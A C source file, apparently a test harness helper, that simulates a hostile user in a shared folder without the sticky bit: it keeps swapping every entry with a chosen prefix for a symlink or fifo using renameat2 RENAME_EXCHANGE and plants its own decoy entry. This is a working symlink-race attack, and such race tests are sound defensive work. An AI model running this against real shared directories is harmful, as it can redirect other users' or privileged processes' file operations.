/* Another user's attack on a shared folder without the sticky bit: swaps
 * every entry whose name starts with PREFIX for a link to TARGET, or for a
 * fifo when TARGET is the word fifo (renameat2's RENAME_EXCHANGE, both names
 * in the folder), and back after a moment, again and again, so that whoever
 * works on such an entry by its path may find the link or the fifo in its
 * place at any step. Also leaves one of its own named with PREFIX. Runs
 * until SIGTERM, which it takes only between swaps, so that every entry is
 * back under its own name when it ends and the folder can be checked.
 * usage: swap_links FOLDER PREFIX TARGET|fifo */
#define _GNU_SOURCE
#include <dirent.h>
#include <fcntl.h>
#include <limits.h>
#include <signal.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/stat.h>
#include <unistd.h>

static volatile sig_atomic_t stopping;

static int make_decoy(const char *target, const char *path) {
  return strcmp(target, "fifo") == 0 ? mkfifo(path, 0666) : symlink(target, path);
}

static void stop(int signal_number) {
  (void)signal_number;
  stopping = 1;
}

int main(int argc, char **argv) {
  if (argc != 4) return 2;
  const char *folder = argv[1], *prefix = argv[2], *target = argv[3];
  char planted[PATH_MAX], link[PATH_MAX], entry[PATH_MAX];
  snprintf(planted, sizeof planted, "%s/%s999999998-1-link", folder, prefix);
  if (make_decoy(target, planted) != 0) {
    perror("decoy");
    return 1;
  }
  struct sigaction on_term = {.sa_handler = stop};
  sigaction(SIGTERM, &on_term, NULL);
  srand((unsigned)getpid());
  for (unsigned long swaps = 0; !stopping;) {
    DIR *listing = opendir(folder);
    if (listing == NULL) return 1;
    for (struct dirent *e; !stopping && (e = readdir(listing)) != NULL;) {
      if (strncmp(e->d_name, prefix, strlen(prefix)) != 0 || strstr(e->d_name, "-link")) continue;
      snprintf(entry, sizeof entry, "%s/%s", folder, e->d_name);
      snprintf(link, sizeof link, "%s/.swap-%lu", folder, swaps++);
      if (make_decoy(target, link) != 0) continue;
      if (renameat2(AT_FDCWD, entry, AT_FDCWD, link, RENAME_EXCHANGE) == 0) {
        usleep((useconds_t)(rand() % 300));
        renameat2(AT_FDCWD, entry, AT_FDCWD, link, RENAME_EXCHANGE);
      }
      /* The decoy, back under its own name; where the swap back failed,
       * the entry stays there, which this leaves. */
      unlink(link);
    }
    closedir(listing);
  }
  return 0;
}
